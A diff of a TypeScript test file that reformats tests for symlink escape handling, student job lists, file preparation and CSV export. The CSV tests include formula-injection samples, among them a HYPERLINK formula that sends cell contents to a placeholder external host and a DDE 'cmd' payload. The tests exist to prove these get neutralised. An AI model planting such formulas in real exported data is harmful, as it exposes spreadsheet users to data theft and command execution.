@@ -43,15 +43,23 @@ describe('resolveTakeFile', () => {
 
   it.each([
     ['a linked file outside', (root: string, outer: string) => fs.symlinkSync(path.join(outer, 'secreto.mp4'), path.join(root, '1.mp4')), null],
-    ['a file in a linked folder outside', (root: string, outer: string) => {
-      fs.mkdirSync(path.join(root, 'categorias', 'A'), { recursive: true });
-      fs.symlinkSync(outer, path.join(root, 'categorias', 'A', 'Ana'));
-    }, null],
+    [
+      'a file in a linked folder outside',
+      (root: string, outer: string) => {
+        fs.mkdirSync(path.join(root, 'categorias', 'A'), { recursive: true });
+        fs.symlinkSync(outer, path.join(root, 'categorias', 'A', 'Ana'));
+      },
+      null,
+    ],
     ['a dangling link', (root: string) => fs.symlinkSync('/no/existe.mp4', path.join(root, '1.mp4')), null],
-    ['a link to a file inside', (root: string) => {
-      touch(root, 'otra/real.mp4');
-      fs.symlinkSync(path.join(root, 'otra', 'real.mp4'), path.join(root, '1.mp4'));
-    }, 'otra/real.mp4'],
+    [
+      'a link to a file inside',
+      (root: string) => {
+        touch(root, 'otra/real.mp4');
+        fs.symlinkSync(path.join(root, 'otra', 'real.mp4'), path.join(root, '1.mp4'));
+      },
+      'otra/real.mp4',
+    ],
   ] as const)('follows links: %s', (_what, prepare, expected) => {
     const outer = tmp();
     touch(outer, 'secreto.mp4');
@@ -89,7 +97,12 @@ describe('studentJobs', () => {
       rootPath: root,
       students: ['Beto', 'Ana', 'Sin tomas'],
       createdAt: '',
-      takes: [take(1, ['Ana', 'Beto']), take(2, ['Ana']), take(3, [], { discarded: true }), take(4, ['Beto'], { kind: 'analisis', fileName: 'analisis-4.mp4' })],
+      takes: [
+        take(1, ['Ana', 'Beto']),
+        take(2, ['Ana']),
+        take(3, [], { discarded: true }),
+        take(4, ['Beto'], { kind: 'analisis', fileName: 'analisis-4.mp4' }),
+      ],
     };
     touch(root, 'analisis-4.mp4');
     expect(studentJobs(root, m, T)).toEqual([
@@ -128,18 +141,19 @@ describe('prepareFiles', () => {
     );
     expect(calls).toEqual(['/c/2.mts', '/c/3', '/c/4.avi']);
     expect(reports).toEqual([0, 17, 33, 50, 67, 83, 100]);
-    expect(out).toEqual([
-      items[0],
-      { path: '/cache/2.mts.mp4', name: 'a_02.mp4' },
-      { path: '/cache/3.mp4', name: 'a_03.mp4' },
-      items[3],
-    ]);
+    expect(out).toEqual([items[0], { path: '/cache/2.mts.mp4', name: 'a_02.mp4' }, { path: '/cache/3.mp4', name: 'a_03.mp4' }, items[3]]);
   });
 
   it('leaves playable files alone without any report', async () => {
     const reports: number[] = [];
     const items = [{ path: '/c/1.mp4', name: 'x.mp4' }];
-    expect(await prepareFiles(items, async () => 'no', (p) => reports.push(p))).toBe(items);
+    expect(
+      await prepareFiles(
+        items,
+        async () => 'no',
+        (p) => reports.push(p),
+      ),
+    ).toBe(items);
     expect(reports).toEqual([]);
   });
 });
@@ -158,15 +172,7 @@ describe('results file', () => {
     expect(csvCell(value)).toBe(expected);
   });
 
-  const formulas = [
-    '=HYPERLINK("http://malo.example/?x="&A1,"Ver")',
-    '+cmd|\' /C calc\'!A0',
-    '-2+3',
-    '@SUM(1+1)',
-    '\t=1+1',
-    '\r=1+1',
-    '=1+1,2',
-  ];
+  const formulas = ['=HYPERLINK("http://malo.example/?x="&A1,"Ver")', "+cmd|' /C calc'!A0", '-2+3', '@SUM(1+1)', '\t=1+1', '\r=1+1', '=1+1,2'];
 
   it.each(formulas)('a name that a spreadsheet would run, %j, gets an apostrophe inside the quotes', (name) => {
     expect(csvCell(name)).toBe(`"'${name.replace(/"/g, '""')}"`);
